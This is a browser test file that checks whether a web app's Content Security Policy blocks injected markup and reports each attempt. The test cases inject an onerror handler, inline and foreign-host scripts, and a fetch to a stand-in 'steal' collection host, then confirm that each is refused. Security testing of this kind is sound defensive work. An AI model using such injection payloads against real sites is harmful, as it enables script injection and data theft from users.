// The built page's content policy in Chromium: markup slipped into the page cannot run script
// or reach other servers, and the browser reports each attempt.
import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { SELECTOR, expectStack, seedSession } from './roads'
import { useApp } from './support'

const app = useApp()

type Violation = { directive: string; blocked: string }
/**
 * __ran stays optional because it exists only once injected script has run, so ran() reads a
 * missing list as an empty one.
 */
type Watched = Window & { __violations: Violation[]; __ran?: string[] }

const violations = (page: Page) => page.evaluate(() => (window as unknown as Watched).__violations)
const ran = (page: Page) => page.evaluate(() => (window as unknown as Watched).__ran ?? [])

/**
 * The listener must be registered before app.open, since an init script runs ahead of the page's
 * own scripts. Added later, it would miss violations raised while the page loads.
 */
async function openWatched() {
  await seedSession(app.context, 1)
  await app.context.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = []
    Object.defineProperty(window, '__violations', { value: seen })
    document.addEventListener('securitypolicyviolation', (event) => seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }))
  })
  const page = await app.open('/')
  await expectStack(page, [SELECTOR])
  return page
}

describe('content policy', () => {
  it.each([
    {
      what: 'an inline handler in injected markup',
      // The picture cannot load, so its error event would run the handler. A script element
      // inserted this way would never run, policy or not, and would prove nothing.
      inject: () =>
        document.body.insertAdjacentHTML('beforeend', '<img src="/no-such-picture.png" onerror="(window.__ran ??= []).push(\'handler\')">'),
      directive: 'script-src-attr',
    },
    {
      what: 'an inline script element',
      inject: () => {
        const script = document.createElement('script')
        script.textContent = "(window.__ran ??= []).push('script')"
        document.body.append(script)
      },
      directive: 'script-src-elem',
    },
    {
      what: 'a script from another host',
      inject: () => {
        const script = document.createElement('script')
        script.src = 'https://scripts.elsewhere.example/x.js'
        document.body.append(script)
      },
      directive: 'script-src-elem',
    },
    {
      what: 'a request to another host',
      // The void keeps page.evaluate from waiting for the request, and the empty catch keeps the
      // refused fetch from surfacing as an unhandled rejection.
      inject: () => void fetch('https://collect.elsewhere.example/steal').catch(() => {}),
      directive: 'connect-src',
    },
  ])('refuses $what and reports it', async ({ inject, directive }) => {
    const page = await openWatched()
    // An empty list at this point shows that the page breaks no rule by itself, so the entry found
    // below comes from the injected code.
    expect(await violations(page)).toEqual([])

    await page.evaluate(inject)
    // Reports arrive asynchronously, hence the poll. The one-element array demands exactly one
    // report, while the blocked address is left out of the comparison.
    await expect.poll(() => violations(page)).toEqual([expect.objectContaining({ directive })])
    expect(await ran(page)).toEqual([])
    expect(app.errors()).toContainEqual(expect.stringContaining('Content Security Policy'))
  })

  it('lets the app reach its own server and sockets', async () => {
    const page = await openWatched()
    const reached = await page.evaluate(async () => {
      const reply = await fetch('/ondvApi/turnsChartList', { method: 'POST' })
      const socket = new WebSocket(`${location.protocol === 'https:' ? 'wss' : 'ws'}://${location.host}/push?cid=csp`)
      // Both outcomes resolve, so a refused socket shows up as opened: false in the comparison
      // instead of leaving the test hanging.
      const opened = await new Promise((resolve) => {
        socket.onopen = () => resolve(true)
        socket.onerror = () => resolve(false)
      })
      socket.close()
      return { status: reply.status, opened }
    })
    expect(reached).toEqual({ status: 200, opened: true })
    expect(await violations(page)).toEqual([])
  })
})
